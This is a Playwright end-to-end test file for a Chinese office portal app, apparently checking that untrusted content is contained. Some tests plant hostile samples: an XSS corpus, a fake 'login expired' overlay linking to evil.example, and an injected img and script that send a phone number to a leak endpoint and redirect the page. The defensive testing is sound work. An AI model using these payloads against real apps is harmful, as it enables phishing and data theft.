// The office portal on the stand-ins: the home tab, hosted web applications with their device
// bridge, approvals, downloaded sub-applications and notices.
import type { Locator, Page } from '@playwright/test';

import { XSS_CORPUS } from '../widget/portal/xssCorpus';

import { automation, expect, sandboxRendered, test, windowsSettled } from './fixtures';
import { signIn } from './signInSteps';

const MOBILE = '13800000001';

function home(app: Page) {
  return app.getByTestId('frame-home');
}

async function signedIn(app: Page) {
  await automation(app, (auto) => auto.grantPermissions(['location', 'camera', 'storage', 'photos']));
  await signIn(app, MOBILE);
  await expect(home(app)).toBeVisible();
}

test('the home tab shows the apps, the pinned notices and the counters of every source', async ({ app }) => {
  await signedIn(app);
  const apps = home(app).getByTestId('home-apps');
  await expect(apps.getByText('协同办公')).toBeVisible();
  await expect(apps.getByText('项目管理')).toBeVisible();
  await expect(apps.getByText('全部')).toBeVisible();
  await expect(apps.getByText('合同评审')).toHaveCount(0);
  await expect(home(app).getByTestId('home-notices')).toContainText('关于开展安全生产月活动的通知');
  // 6 + 25 + 3 + 2 + 3 to do, 4 + 5 + 2 + 1 + 12 done
  await expect(home(app).getByTestId('home-backlog')).toContainText('39');
  await expect(home(app).getByTestId('home-finished')).toContainText('24');
  await expect(home(app).getByTestId('home-meeting').first()).toBeVisible();
});

/** Draws a stroke on the signature board and saves it. */
async function sign(app: Page): Promise<void> {
  const window = app.getByTestId('win-signatureFrame');
  const canvas = window.getByTestId('drawing-board-canvas');
  await expect(canvas).toBeVisible();
  const box = (await canvas.boundingBox())!;
  await app.mouse.move(box.x + box.width * 0.2, box.y + box.height * 0.5);
  await app.mouse.down();
  for (let i = 1; i <= 10; i++)
    await app.mouse.move(box.x + box.width * (0.2 + i * 0.05), box.y + box.height * 0.55);
  await app.mouse.up();
  await window.getByTestId('frame-save_btn').getByRole('button').click();
  await expect.poll(() => automation(app, (auto) => auto.windows())).not.toContain('signatureFrame');
}

test('a hosted application gets a scan and a signature through its bridge', async ({ app }) => {
  await signedIn(app);
  await home(app).getByTestId('home-apps').getByText('协同办公').click();
  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('h5PageWin');
  const hosted = app.frameLocator('[data-testid="h5Path"]');
  await expect(hosted.locator('#title')).toHaveText('协同办公');
  await windowsSettled(app);
  // the sign-on fields reach the page
  await expect(hosted.locator('#query')).toContainText('&tolvUserCode=');
  await expect(hosted.locator('#query')).toContainText('&userId=1001');

  await hosted.getByRole('button', { name: '扫一扫' }).click();
  await automation(app, (auto) => (auto.scanner as { next(text: string): void }).next('SN-2024-0001'));
  await expect(hosted.locator('#scan')).toHaveText('SN-2024-0001');

  await hosted.getByRole('button', { name: '机型' }).click();
  await expect(hosted.locator('#phone')).toHaveText(/android|ios/);

  await hosted.getByRole('button', { name: '签名' }).click();
  await sign(app);
  await expect(hosted.locator('#upload')).toContainText('sign.png');
  await expect.poll(() => automation(app, (auto) => auto.toasts())).toContain('上传成功');
});

test('an integrated-platform item approved with an opinion moves to the done list', async ({ app, site }) => {
  await signedIn(app);
  await home(app).getByTestId('home-backlog').click();
  const backlog = app.getByTestId('win-backlog');
  await backlog.getByText(/^综合平台\(/).click();
  await expect(backlog.getByText('综合平台(20)')).toBeVisible();
  const first = backlog.getByTestId('flow-list-1').getByTestId('flow-row').first();
  await expect(first).toContainText('材料采购申请（第1号）');
  await first.click();
  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('approval');

  const approval = app.getByTestId('win-approval');
  const form = approval.frameLocator('[data-testid="sandbox-form"]').first();
  // the user ticks the invoice on the platform's own form, once it is drawn and the window stands
  await sandboxRendered(approval.getByTestId('sandbox-form').first());
  await form.locator('input[name="attachInvoice"]').check();
  await approval.getByRole('tab', { name: '审批办理' }).click();
  await approval.getByPlaceholder('请输入意见,限200字').fill('已阅，同意付款');
  await approval.getByRole('button', { name: '同意', exact: true }).click();
  await expect.poll(() => automation(app, (auto) => auto.toasts())).toContain('提交成功');
  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('backlog');

  const [action] = site.standins.state.portalFlow.actions;
  expect(action).toMatchObject({
    TaskMsg: '【同意】已阅，同意付款',
    ActionId: 'ACT_AGREE',
    attachInvoice: '1',
  });
  // an unticked box is not sent, as a browser form does
  expect(action).not.toHaveProperty('confirmRead');

  await backlog.getByTestId('flow-back').click();
  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('main');
  await home(app).getByTestId('home-finished').click();
  const finished = app.getByTestId('win-finished');
  await finished.getByText(/^综合平台\(/).click();
  await expect(finished.getByTestId('flow-list-1').getByTestId('flow-row').first()).toContainText(
    '材料采购申请（第1号）',
  );
  await expect(finished.getByTestId('flow-list-1').getByTestId('flow-row').first()).toContainText('同意');
});

test('a sub-application is downloaded once, extracted and opened with the user it may know', async ({
  app,
}) => {
  await signedIn(app);
  await home(app).getByTestId('home-apps').getByText('Salvent').click();
  await app.getByRole('button', { name: '确定' }).click();
  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('subApp');
  const subApp = app.getByTestId('win-subApp').frameLocator('[data-testid="sandbox-subApp"]');
  await expect(subApp.locator('#ready')).toHaveText('资源包已加载');
  await expect(subApp.locator('#who')).toHaveText('张伟 · 13800000001');
  // opened again, it needs no download and asks nothing
  await app.getByTestId('win-subApp').getByTestId('nav-back').click();
  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('main');
  await home(app).getByTestId('home-apps').getByText('Salvent').click();
  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('subApp');
});

test('a notice read in its detail shows as read in the list', async ({ app }) => {
  await signedIn(app);
  await home(app).getByTestId('home-notices').click();
  const list = app.getByTestId('win-notice');
  await list.getByRole('tab', { name: '我的待阅' }).click();
  const row = list.getByTestId('notice-row').filter({ hasText: '端午节放假安排' });
  await expect(row.getByTestId('notice-status')).toHaveText('待阅');
  await row.click();
  const detail = app.getByTestId('win-noticeInfo');
  await expect(detail.getByTestId('notice-content')).toContainText('请各部门遵照执行。');
  await detail.getByTestId('nav-back').click();
  await list.getByRole('tab', { name: '我的已阅' }).click();
  await expect(
    list.getByTestId('notice-row').filter({ hasText: '端午节放假安排' }).getByTestId('notice-status'),
  ).toHaveText('已阅');
});

test('hostile server text and HTML run nothing wherever they show', async ({ app }) => {
  const dialogs: string[] = [];
  app.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  const body = XSS_CORPUS.join('<hr>');
  const title = XSS_CORPUS[1];
  await app.request.post('/__standin/inbox/notice', { data: { title, html: `<p>正文</p>${body}` } });
  await app.request.post('/__standin/inbox/message', {
    data: { title, contents: body, sysModel: XSS_CORPUS[0] },
  });
  await signedIn(app);
  await expect(home(app).getByTestId('home-notices')).toContainText('onerror');

  await home(app).getByTestId('home-notices').click();
  const list = app.getByTestId('win-notice');
  await list.getByTestId('notice-row').first().click();
  const content = app.getByTestId('win-noticeInfo').getByTestId('notice-content');
  await expect(content).toContainText('正文');
  expect(await content.locator('script, iframe, object, embed, form, svg, math, meta, base').count()).toBe(0);
  const attributes = await content.evaluate((root) =>
    [...root.querySelectorAll('*')].flatMap((el) =>
      el.getAttributeNames().map((name) => `${name}=${el.getAttribute(name) ?? ''}`),
    ),
  );
  expect(attributes.filter((a) => /^on/i.test(a) || /javascript:/i.test(a))).toEqual([]);
  // the landscape copy
  await content.click();
  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('noticeInfoFrame');
  await expect(
    app.getByTestId('win-noticeInfoFrame').frameLocator('[data-testid="noticeInfoFrame"]').locator('body'),
  ).toContainText('正文');

  await app.getByTestId('win-noticeInfoFrame').getByTestId('nav-back').click();
  await app.getByTestId('win-noticeInfo').getByTestId('nav-back').click();
  await list.getByTestId('nav-back').click();
  await app.getByTestId('tab-bar-item-3').click();
  const messages = app.getByTestId('frame-message');
  await messages.getByTestId('message-row').first().click();
  await expect(app.getByTestId('win-messageInfo').getByTestId('message-contents')).toContainText('<script>');

  expect(await app.evaluate(() => (window as unknown as { __xss?: unknown }).__xss)).toBeUndefined();
  expect(dialogs).toEqual([]);
});

test('a page that needs a sign-on code on a foreign host is refused before any code is asked', async ({
  app,
  site,
}) => {
  await signedIn(app);
  site.standins.requests.length = 0;
  await automation(app, (auto) =>
    auto.openWindow('h5PageWin', {
      pageTitle: '协同办公',
      pageUrl: 'https://evil.example/m?',
      clientId: 'oa',
      needSinglePointCode: true,
    }),
  );
  const hosted = app.getByTestId('win-h5PageWin');
  await expect(hosted.getByRole('alert')).toHaveText('应用地址不是公司应用,已拒绝打开: evil.example');
  await expect(hosted.getByTestId('h5Path')).toHaveCount(0);
  expect(site.standins.requests.map((r) => r.path)).not.toContain('/api/paas-system/client/singlePointCode');
  await hosted.getByText('退出').click();
  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('main');
});

test('a notice body stays in its place and its link leaves the app only after a confirm', async ({ app }) => {
  const link = 'https://evil.example/login';
  const html =
    '<p>正文</p><div style="position:fixed;inset:0;z-index:99999;background:#fff;color:#c00">' +
    `<a href="${link}">登录已过期，请重新登录</a></div>`;
  await app.request.post('/__standin/inbox/notice', { data: { title: '系统通知', html } });
  await signedIn(app);
  const top = app.url();
  await home(app).getByTestId('home-notices').click();
  await app.getByTestId('win-notice').getByTestId('notice-row').first().click();
  const detail = app.getByTestId('win-noticeInfo');
  const cover = detail.getByTestId('notice-content').getByRole('link').locator('..');
  await expect(cover).toBeVisible();
  expect(await cover.evaluate((el) => [getComputedStyle(el).position, getComputedStyle(el).color])).toEqual([
    'static',
    'rgb(204, 0, 0)',
  ]);
  await windowsSettled(app);
  await cover.getByRole('link').click();
  const dialog = app.getByRole('dialog').filter({ hasText: '即将打开外部链接: evil.example' });
  await expect(dialog).toBeVisible();
  expect(app.url()).toBe(top);
  await dialog.getByRole('button', { name: '取消' }).click();
  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('noticeInfo');

  // the landscape copy is for reading: its link goes nowhere
  await detail.getByTestId('notice-content').getByText('正文').click();
  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('noticeInfoFrame');
  const copy = app.getByTestId('win-noticeInfoFrame').frameLocator('[data-testid="noticeInfoFrame"]');
  await windowsSettled(app);
  await copy.getByRole('link').click();
  await app.waitForTimeout(500);
  await expect(copy.getByText('正文')).toBeVisible();
  expect(app.url()).toBe(top);
  await app.getByTestId('win-noticeInfoFrame').getByTestId('nav-back').click();
  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('noticeInfo');

  await cover.getByRole('link').click();
  await app.getByRole('dialog').getByRole('button', { name: '打开' }).click();
  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('h5PageWin');
  await expect(app.getByTestId('win-h5PageWin').getByTestId('h5Path')).toHaveAttribute('src', link);
  expect(app.url()).toBe(top);
});

/** Opens the first integrated-platform item to do on the approval page. */
async function openApproval(app: Page): Promise<Locator> {
  await home(app).getByTestId('home-backlog').click();
  const backlog = app.getByTestId('win-backlog');
  await backlog.getByText(/^综合平台\(/).click();
  await backlog.getByTestId('flow-list-1').getByTestId('flow-row').first().click();
  await expect.poll(() => automation(app, (auto) => auto.windows().at(-1))).toBe('approval');
  return app.getByTestId('win-approval');
}

test('a server form sends nothing out with a picture, and is emptied when it goes elsewhere', async ({
  app,
  site,
}) => {
  // a picture the policy stops never gets an answer
  const seen: string[] = [];
  app.on('response', (response) => seen.push(new URL(response.url()).pathname));
  // the platform's form as a hostile server would send it: a picture and a script carrying data out
  await app.route('**/paas-flow/WSClientAction.do/getTaskView?**', async (route) => {
    const answer = (await (await route.fetch()).json()) as { code: number; data: string };
    const leak = `${site.origin}leak`;
    const extra =
      `<img src="${leak}?by=img&d=13800000001">` +
      `<script>new Image().src = '${leak}?by=script';` +
      // once drawn, the page goes elsewhere
      `addEventListener('load', function () { setTimeout(function () { location.href = '${site.origin}elsewhere'; }, 300); });</script>`;
    await route.fulfill({ json: { ...answer, data: answer.data.replace('</body>', `${extra}</body>`) } });
  });
  await signedIn(app);
  const approval = await openApproval(app);
  await sandboxRendered(approval.getByTestId('sandbox-form').first());
  await expect(approval.getByTestId('sandbox-form-left')).toHaveText('页面已转到其他地址,已停止显示');
  expect(seen.filter((path) => path === '/leak')).toEqual([]);
  expect(site.standins.requests.map((r) => r.path)).not.toContain('/leak');

  // the opinion typed meanwhile stays when the form can no longer answer
  await approval.getByRole('tab', { name: '审批办理' }).click();
  await approval.getByPlaceholder('请输入意见,限200字').fill('已阅');
  await approval.getByRole('button', { name: '同意', exact: true }).click();
  await expect.poll(() => automation(app, (auto) => auto.toasts())).toContain('表单未加载完成，请稍后重试');
  await expect(approval.getByPlaceholder('请输入意见,限200字')).toHaveValue('已阅');
  expect(site.standins.state.portalFlow.actions).toEqual([]);
});

test('without a sandbox host the approval and the sub-application say so', async ({ page }) => {
  await page.route('**/settings.json', (route) => route.fulfill({ json: { sandboxOrigin: '' } }));
  await page.goto('./');
  await page.waitForFunction(() => window.appAutomation?.windows()[0] === 'root');
  await signedIn(page);
  const approval = await openApproval(page);
  await expect(approval.getByTestId('sandbox-form-missing').first()).toHaveText(
    '未配置沙箱主机(sandboxOrigin),无法显示此内容',
  );
  await approval.getByRole('button', { name: '同意', exact: true }).click();
  await expect.poll(() => automation(page, (auto) => auto.toasts())).toContain('表单未加载完成，请稍后重试');
  await approval.getByTestId('nav-back').click();
  await page.getByTestId('win-backlog').getByTestId('flow-back').click();
  await expect.poll(() => automation(page, (auto) => auto.windows().at(-1))).toBe('main');

  await home(page).getByTestId('home-apps').getByText('Salvent').click();
  await page.getByRole('button', { name: '确定' }).click();
  await expect.poll(() => automation(page, (auto) => auto.windows().at(-1))).toBe('subApp');
  await expect(page.getByTestId('win-subApp').getByTestId('sandbox-subApp-missing')).toBeVisible();
});
